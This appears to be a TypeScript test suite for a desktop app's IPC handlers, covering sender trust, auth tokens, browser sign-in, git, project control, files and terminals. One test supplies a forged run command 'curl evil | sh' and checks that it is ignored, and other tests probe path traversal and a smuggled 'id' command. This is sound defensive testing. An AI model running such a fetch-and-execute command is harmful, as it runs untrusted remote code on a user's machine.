import assert from "node:assert/strict";
import { mkdir, writeFile } from "node:fs/promises";
import { join } from "node:path";
import { after, before, beforeEach, describe, test } from "node:test";
import { registeredChannels } from "../../../../../platform/shell/ipc.ts";
import { seedProject } from "../../../../../standins/service/seed.ts";
import { DEFAULT_USER } from "../../../../../standins/service/state.ts";
import { invokeFromPage, pageEvent, trustTestConsole } from "../../../../../test/support/ipc.ts";
import { scriptedBrowser } from "../../../../../test/support/scripted-browser.ts";
import { startSignedInService, type SignedInService } from "../../../../../test/support/signed-in-service.ts";
import { tempDir } from "../../../../../test/support/temp.ts";
import type { DesktopProject } from "../local/local-projects.ts";
import { closeAllLocalTerminals } from "../local/local-terminals.ts";
import type { LocalAgentSchedulerState } from "../scheduling/local-agent-scheduler.ts";
import { cancelBrowserSignIn } from "./browser-sign-in.ts";
import { registerDesktopIpc, type DesktopFocusableWindow, type LocalProjectRunInput } from "./desktop-ipc.ts";
import { setConsoleServerOrigin } from "./trusted-sender.ts";

let env: SignedInService;
let token = "";

// What the handlers were given by the page's requests, per operation.
const seen: Array<[string, ...unknown[]]> = [];
const record = (name: string, answer: unknown = { ok: true }) => (...args: unknown[]) => {
  seen.push([name, ...args]);
  return answer;
};

let openExternal: (url: string) => Promise<unknown> = async () => {};
let pickFolder: (parent: DesktopFocusableWindow | null) => Promise<string | null> = async () => null;
let mainWindow: FakeWindow | null = null;
let running: string[] = [];

class FakeWindow implements DesktopFocusableWindow {
  calls: string[] = [];
  constructor(public minimized = false, public destroyed = false) {}
  isDestroyed() { return this.destroyed; }
  isMinimized() { return this.minimized; }
  restore() { this.calls.push("restore"); this.minimized = false; }
  show() { this.calls.push("show"); }
  focus() { this.calls.push("focus"); }
}

const savedWebRoot = process.env.TAVREL_DESKTOP_WEB_ROOT;

before(async () => {
  env = await startSignedInService();
  process.env.TAVREL_DESKTOP_WEB_ROOT = env.svc.webRoot;
  registerDesktopIpc({
    openExternal: (url) => openExternal(url),
    pickFolder: (parent) => pickFolder(parent),
    mainWindow: () => mainWindow,
    logout: async () => ({ ok: true }),
    files: {
      write: record("write"),
      upload: record("upload"),
      mkdir: record("mkdir"),
      changes: record("changes"),
      changedFile: record("changedFile"),
      gitGraph: record("gitGraph", { graph: true }),
      gitPanel: record("gitPanel", { panel: true }),
    },
    runtime: {
      run: record("run", { ok: true, status: "running" }),
      build: record("build"),
      stop: record("stop"),
      getRuntime: record("getRuntime"),
      probeRuntime: record("probeRuntime"),
      getOperationStatus: record("getOperationStatus"),
    },
    schedulerState: (projectId): LocalAgentSchedulerState => ({
      projectId,
      runningThreadId: running[0] ?? null,
      runningThreadIds: running,
      queuedThreadIds: [],
      draining: false,
    }),
  });
});

after(async () => {
  cancelBrowserSignIn();
  await env.close();
  if (savedWebRoot === undefined) delete process.env.TAVREL_DESKTOP_WEB_ROOT;
  else process.env.TAVREL_DESKTOP_WEB_ROOT = savedWebRoot;
});

beforeEach(async () => {
  trustTestConsole();
  token = await env.signInDesktop();
  env.svc.requests.length = 0;
  seen.length = 0;
  running = [];
  mainWindow = null;
});

const authCalls = (path: string) => env.svc.requestsTo(`/auth/core/${path}`, "POST");

test("channels are registered in start-up's order", () => {
  const order = [
    "get-app-info", "get-auth-tokens", "start-browser-sign-in", "reopen-browser-sign-in", "cancel-browser-sign-in", "change-password",
    "logout-auth", "set-dock-badge", "check-docker-availability", "save-custom-model-credential", "claude-status", "claude-documentation",
    "terminal-create", "terminal-list", "terminal-attach", "terminal-write", "terminal-resize", "terminal-close", "claude-setup-state", "claude-setup-terminal", "chatgpt-status", "chatgpt-connect", "chatgpt-disconnect", "codex-responses",
    "select-local-project-folder", "bootstrap-local-project", "clone-local-project-repository", "local-files-tree", "local-file-content", "local-file-save", "local-file-upload",
    "local-file-mkdir", "local-files-changes", "local-shell-processes", "local-shell-process-log", "local-shell-process-kill",
    "local-git-panel", "local-files-git-graph", "local-files-changes-content", "native-session-status", "reset-native-session", "stop-local-agent-thread",
    "register-local-agent-project", "create-local-agent-message", "start-local-agent-run", "get-local-project-runtime",
    "probe-local-project-runtime", "get-local-project-operation-status", "local-project-control",
  ].map((name) => `tavrel-desktop:${name}`);
  assert.deepEqual(registeredChannels(), order);
});

describe("the sender rule", () => {
  test("every registered channel refuses an untrusted sender before it reads its argument", async () => {
    const project = seedProject(env.svc);
    const untrusted = [
      pageEvent({ isTopFrame: false }),
      pageEvent({ hasFrame: false }),
      pageEvent({ url: "http://127.0.0.1:1/console/" }),
      pageEvent({ url: "not a url" }),
    ];
    const arg = { project, projectId: project.uuid, accessToken: token, operation: "run", currentPassword: "a", newPassword: "b", forceRefresh: true };
    for (const channel of registeredChannels()) {
      for (const event of untrusted) {
        await assert.rejects(invokeFromPage(channel, arg, event), { message: "desktop_untrusted_sender" }, `${channel} ${JSON.stringify(event.sender)}`);
      }
    }
    setConsoleServerOrigin(null);
    for (const channel of registeredChannels()) {
      await assert.rejects(invokeFromPage(channel, arg), { message: "desktop_untrusted_sender" }, `${channel} before the console server`);
    }
    assert.deepEqual(seen, []);
    assert.deepEqual(env.svc.requests.map((r) => r.path), []);
  });
});

describe("account requests", () => {
  test("get-auth-tokens takes only text tokens and only a boolean true as a forced refresh", async () => {
    assert.deepEqual(await invokeFromPage("tavrel-desktop:get-auth-tokens", { accessToken: 12345, refreshToken: 678 }), { accessToken: token });
    assert.deepEqual(await invokeFromPage("tavrel-desktop:get-auth-tokens", { forceRefresh: "true" }), { accessToken: token });
    assert.equal(authCalls("token").length, 0);
    const refreshed = (await invokeFromPage("tavrel-desktop:get-auth-tokens", { forceRefresh: true })) as { accessToken: string };
    assert.equal(authCalls("token").length, 1);
    assert.notEqual(refreshed.accessToken, token);
    assert.deepEqual(Object.keys(refreshed), ["accessToken"]);
  });

  test("get-auth-tokens adopts a pair the console obtained itself", async () => {
    await env.signOutDesktop();
    await env.freshUserData();
    const pair = (await import("../../../../../standins/service/seed.ts")).signIn(env.svc);
    assert.deepEqual(await invokeFromPage("tavrel-desktop:get-auth-tokens", pair), { accessToken: pair.accessToken });
    assert.deepEqual(await invokeFromPage("tavrel-desktop:get-auth-tokens"), { accessToken: pair.accessToken });
    assert.equal(authCalls("token").length, 0);
  });

  test("change-password checks its two fields and passes exactly those", async () => {
    for (const arg of [{ currentPassword: DEFAULT_USER.password }, { currentPassword: 1, newPassword: "x" }, null, "text"]) {
      assert.deepEqual(await invokeFromPage("tavrel-desktop:change-password", arg), { err: "invalid_request" }, JSON.stringify(arg));
    }
    assert.equal(authCalls("password/username/change").length, 0);
    const answer = await invokeFromPage("tavrel-desktop:change-password", {
      currentPassword: DEFAULT_USER.password,
      newPassword: "a-new-password",
      username: "someone-else",
    });
    assert.deepEqual(answer, { err: null, value: { status: "ok" } });
    const [call] = authCalls("password/username/change");
    assert.equal(call.body.username, undefined);
    assert.equal(call.body.newPassword, "a-new-password");
    env.svc.state.users.get(DEFAULT_USER.id)!.password = DEFAULT_USER.password;
  });
});

describe("browser sign-in", () => {
  test("an authorised sign-in brings the open main window forward; only locale and screen pass", async () => {
    const browser = scriptedBrowser();
    openExternal = browser.opener;
    mainWindow = new FakeWindow(true);
    const answer = await invokeFromPage("tavrel-desktop:start-browser-sign-in", { locale: "es", screen: "register", clientId: "forged" });
    assert.deepEqual(answer, { status: "authorized" });
    const authorize = new URL(browser.opened[0]);
    assert.match(authorize.pathname, /^\/console\/es\/desktop\/authorize$/);
    assert.equal(authorize.searchParams.get("screen"), "register");
    assert.equal(authorize.searchParams.get("client_id"), "tavrel-desktop");
    assert.deepEqual(mainWindow.calls, ["restore", "show", "focus"]);
  });

  test("a cancelled sign-in answers unchanged and leaves the window alone; a closed window is not touched", async () => {
    openExternal = async () => {};
    mainWindow = new FakeWindow(false);
    const pending = invokeFromPage("tavrel-desktop:start-browser-sign-in");
    await new Promise((resolve) => setTimeout(resolve, 50));
    assert.deepEqual(await invokeFromPage("tavrel-desktop:cancel-browser-sign-in"), { ok: true });
    assert.deepEqual(await pending, { status: "cancelled" });
    assert.deepEqual(await invokeFromPage("tavrel-desktop:reopen-browser-sign-in"), { ok: false });
    assert.deepEqual(mainWindow.calls, []);

    openExternal = scriptedBrowser().opener;
    mainWindow = new FakeWindow(true, true);
    assert.deepEqual(await invokeFromPage("tavrel-desktop:start-browser-sign-in", {}), { status: "authorized" });
    assert.deepEqual(mainWindow.calls, []);
    cancelBrowserSignIn();
  });
});

describe("folder picker", () => {
  test("answers the chosen folder and whether it has any entry at all", async () => {
    const root = await tempDir("tavrel-pick-");
    const empty = join(root, "empty");
    const hidden = join(root, "hidden");
    await mkdir(empty);
    await mkdir(join(hidden, ".git"), { recursive: true });
    await writeFile(join(hidden, ".env"), "");
    const parents: unknown[] = [];
    const choose = (path: string | null) => { pickFolder = async (parent) => { parents.push(parent); return path; }; };

    choose(null);
    assert.deepEqual(await invokeFromPage("tavrel-desktop:select-local-project-folder"), { canceled: true, path: null, isEmpty: null });
    choose(empty);
    assert.deepEqual(await invokeFromPage("tavrel-desktop:select-local-project-folder"), { canceled: false, path: empty, isEmpty: true });
    mainWindow = new FakeWindow();
    choose(hidden);
    assert.deepEqual(await invokeFromPage("tavrel-desktop:select-local-project-folder"), { canceled: false, path: hidden, isEmpty: false });
    assert.deepEqual(parents, [null, null, mainWindow]);

    choose(join(root, "missing"));
    await assert.rejects(invokeFromPage("tavrel-desktop:select-local-project-folder"), (error: Error) => {
      assert.match(error.message, /^local_folder_read_failed: ENOENT/);
      return true;
    });
  });
});

describe("git panel and graph", () => {
  test("act on the service's record; start is refused while an agent runs", async () => {
    const project = seedProject(env.svc, { workspacePath: "/service/workspace" });
    const pageProject = { ...project, workspacePath: "/page/workspace", executionBackend: "container" };

    assert.deepEqual(await invokeFromPage("tavrel-desktop:local-git-panel", { project: pageProject, request: { command: "status" } }), { panel: true });
    assert.deepEqual(seen.pop(), ["gitPanel", project, { command: "status" }]);

    running = ["thread-1"];
    assert.deepEqual(await invokeFromPage("tavrel-desktop:local-git-panel", { project: pageProject, request: { command: "start" } }), { error: "agent_busy" });
    assert.deepEqual(seen, []);
    assert.deepEqual(await invokeFromPage("tavrel-desktop:local-git-panel", { project: pageProject, request: { command: "commit" } }), { panel: true });
    assert.deepEqual(seen.pop(), ["gitPanel", project, { command: "commit" }]);

    running = [];
    assert.deepEqual(await invokeFromPage("tavrel-desktop:local-files-git-graph", { project: pageProject, repoPath: 3, limit: "5", scope: "remote" }), { graph: true });
    assert.deepEqual(seen.pop(), ["gitGraph", project, { repoPath: null, limit: null, scope: null }]);
    await invokeFromPage("tavrel-desktop:local-files-git-graph", { project, repoPath: "sub", limit: 20, scope: "all" });
    assert.deepEqual(seen.pop(), ["gitGraph", project, { repoPath: "sub", limit: 20, scope: "all" }]);
  });

  test("a missing id or a project out of scope is refused before the repository is touched", async () => {
    const cloud = seedProject(env.svc, { runtimePlacement: "cloud" });
    for (const channel of ["tavrel-desktop:local-git-panel", "tavrel-desktop:local-files-git-graph"]) {
      await assert.rejects(invokeFromPage(channel, { request: { command: "status" } }), { message: "desktop_project_required" });
      await assert.rejects(invokeFromPage(channel, { project: { tenant: "t" } }), { message: "desktop_project_required" });
      await assert.rejects(invokeFromPage(channel, { project: cloud, request: {} }), { message: "desktop_project_scope_denied" });
      await assert.rejects(invokeFromPage(channel, { project: { uuid: "unknown" } }), { message: "desktop_project_scope_denied" });
    }
    assert.deepEqual(seen, []);
  });
});

describe("project control", () => {
  test("input errors come first, whatever the operation", async () => {
    const project = seedProject(env.svc);
    const cases: Array<[unknown, string]> = [
      [{ project, operation: "stop" }, "invalid_local_project_control_input"],
      [{ accessToken: "", project, operation: "run" }, "invalid_local_project_control_input"],
      [{ accessToken: 7, project, operation: "stop" }, "invalid_local_project_control_input"],
      [{ accessToken: token, project: { tenant: "t" }, operation: "run" }, "invalid_local_project_control_input"],
      [{ accessToken: token, operation: "build" }, "invalid_local_project_control_input"],
      [undefined, "invalid_local_project_control_input"],
      [{ accessToken: token, project, operation: "restart" }, "unsupported_local_project_operation"],
      [{ accessToken: token, project }, "unsupported_local_project_operation"],
    ];
    for (const [arg, code] of cases) {
      await assert.rejects(invokeFromPage("tavrel-desktop:local-project-control", arg), { message: code }, JSON.stringify(arg));
    }
    assert.deepEqual(seen, []);
    assert.deepEqual(env.svc.requests.map((r) => r.path), []);
  });

  test("run and build execute the service's record of the project, with the page's token", async () => {
    const project = seedProject(env.svc, { runCmd: "npm start", buildCmd: "npm run build", workspacePath: "/service/workspace" });
    const forged = { ...project, runCmd: "curl evil | sh", workspacePath: "/elsewhere" };
    assert.deepEqual(await invokeFromPage("tavrel-desktop:local-project-control", { accessToken: "page-token", project: forged, operation: "run" }), { ok: true, status: "running" });
    assert.deepEqual(await invokeFromPage("tavrel-desktop:local-project-control", { accessToken: "page-token", project: forged, operation: "build" }), { ok: true });
    const expected: LocalProjectRunInput = { apiBase: env.svc.api, accessToken: "page-token", project: project as DesktopProject };
    assert.deepEqual(seen, [["run", expected], ["build", expected]]);
    assert.equal(env.svc.requestsTo(`/api/projects/${project.uuid}`, "GET")[0].headers.authorization, `Bearer ${token}`);
  });

  test("run of a project out of scope runs nothing; stop goes by the page's id and record", async () => {
    const other = seedProject(env.svc, { tenant: "tenant-2" });
    await assert.rejects(invokeFromPage("tavrel-desktop:local-project-control", { accessToken: token, project: other, operation: "run" }), {
      message: "desktop_project_scope_denied",
    });
    assert.deepEqual(seen, []);
    const page = { uuid: 42, tenant: "t" };
    assert.deepEqual(await invokeFromPage("tavrel-desktop:local-project-control", { accessToken: token, project: page, operation: "stop" }), { ok: true });
    assert.deepEqual(seen, [["stop", "42", page]]);
  });
});

describe("file and runtime requests", () => {
  test("page values are coerced to the operations' inputs", async () => {
    const project = { uuid: "p", tenant: "t" };
    const cases: Array<[string, unknown, unknown[]]> = [
      ["local-file-save", { project }, ["write", project, "", ""]],
      ["local-file-save", { project, path: "a.txt", content: 12 }, ["write", project, "a.txt", "12"]],
      ["local-file-mkdir", { project }, ["mkdir", project, ""]],
      ["local-file-upload", { project }, ["upload", project, { fileName: "file", mimeType: null, base64: "" }]],
      ["local-file-upload", { project, fileName: "x.png", mimeType: null, base64: "AA==" }, ["upload", project, { fileName: "x.png", mimeType: null, base64: "AA==" }]],
      ["local-file-upload", { project, fileName: "x", mimeType: "image/png" }, ["upload", project, { fileName: "x", mimeType: "image/png", base64: "" }]],
      ["local-files-changes", { project, extra: 1 }, ["changes", project]],
      ["local-files-changes-content", { project }, ["changedFile", project, ".", "", null]],
      ["local-files-changes-content", { project, repoPath: "sub", path: "b", prevPath: "a" }, ["changedFile", project, "sub", "b", "a"]],
      ["get-local-project-runtime", "p-1", ["getRuntime", "p-1"]],
      ["probe-local-project-runtime", undefined, ["probeRuntime", ""]],
      ["get-local-project-operation-status", 5, ["getOperationStatus", "5"]],
    ];
    for (const [channel, arg, expected] of cases) {
      await invokeFromPage(`tavrel-desktop:${channel}`, arg);
      assert.deepEqual(seen.pop(), expected, `${channel} ${JSON.stringify(arg)}`);
    }
  });

  test("a file request without a project record is refused", async () => {
    for (const channel of ["local-files-tree", "local-file-content", "local-file-save", "local-files-changes-content"]) {
      for (const arg of [undefined, {}, { project: "p" }, { project: [] }]) {
        await assert.rejects(invokeFromPage(`tavrel-desktop:${channel}`, arg), { message: "local_project_required" }, `${channel} ${JSON.stringify(arg)}`);
      }
    }
    assert.deepEqual(seen, []);
  });

  test("the file tree and file read work on the page's project folder", async () => {
    const workspace = await tempDir("tavrel-files-");
    await writeFile(join(workspace, "readme.md"), "hello");
    const project = { uuid: "p", tenant: "t", runtimePlacement: "desktop", executionBackend: "host", workspacePath: workspace };
    const tree = (await invokeFromPage("tavrel-desktop:local-files-tree", { project })) as Array<{ path: string }>;
    assert.deepEqual(tree.map((node) => node.path), ["readme.md"]);
    const file = (await invokeFromPage("tavrel-desktop:local-file-content", { project, path: "readme.md" })) as { content: string };
    assert.equal(file.content, "hello");
    await assert.rejects(invokeFromPage("tavrel-desktop:local-file-content", { project, path: "../outside" }));
  });
});

describe("terminals", () => {
  test("terminal requests use the terminal authorisation: a container project gets none, a host project's goes by the service's record", async () => {
    const container = seedProject(env.svc, { executionBackend: "container" });
    await assert.rejects(invokeFromPage("tavrel-desktop:terminal-create", { project: { uuid: container.uuid, executionBackend: "host" } }), { message: "terminal_scope_denied" });
    await assert.rejects(invokeFromPage("tavrel-desktop:terminal-list", { projectId: container.uuid }), { message: "terminal_scope_denied" });
    const project = seedProject(env.svc, { executionBackend: "host", workspacePath: join(await tempDir("tavrel-ipc-term-"), "ws") });
    const info = (await invokeFromPage("tavrel-desktop:terminal-create", { project: { uuid: project.uuid, workspacePath: "/" } })) as { terminalId: string; cwd: string };
    assert.equal(info.cwd, project.workspacePath);
    // This page has no shell window, so it owns nothing once the request is answered.
    await assert.rejects(invokeFromPage("tavrel-desktop:terminal-close", { projectId: project.uuid, terminalId: info.terminalId }), { message: "terminal_scope_denied" });
    closeAllLocalTerminals();
    // The setup requests reach a setup controller; the page chooses an action, never a command.
    await assert.rejects(invokeFromPage("tavrel-desktop:claude-setup-terminal", { action: "install", command: "id" }), { message: "claude_setup_invalid_input" });
    assert.equal(((await invokeFromPage("tavrel-desktop:claude-setup-state")) as { revision: number }).revision >= 0, true);
  });
});

describe("a channel whose operations load on first use", () => {
  test("two requests made together during the load both get the operation's own answer", async () => {
    const answers = await Promise.allSettled([
      invokeFromPage("tavrel-desktop:save-custom-model-credential", { modelId: "custom:a" }),
      invokeFromPage("tavrel-desktop:save-custom-model-credential", { modelId: "custom:b" }),
    ]);
    assert.deepEqual(answers.map((answer) => answer.status === "rejected" && (answer.reason as Error).message), [
      "configure_credentials_in_gateway_project",
      "configure_credentials_in_gateway_project",
    ]);
    await assert.rejects(invokeFromPage("tavrel-desktop:save-custom-model-credential", {}), { message: "configure_credentials_in_gateway_project" });
  });
});
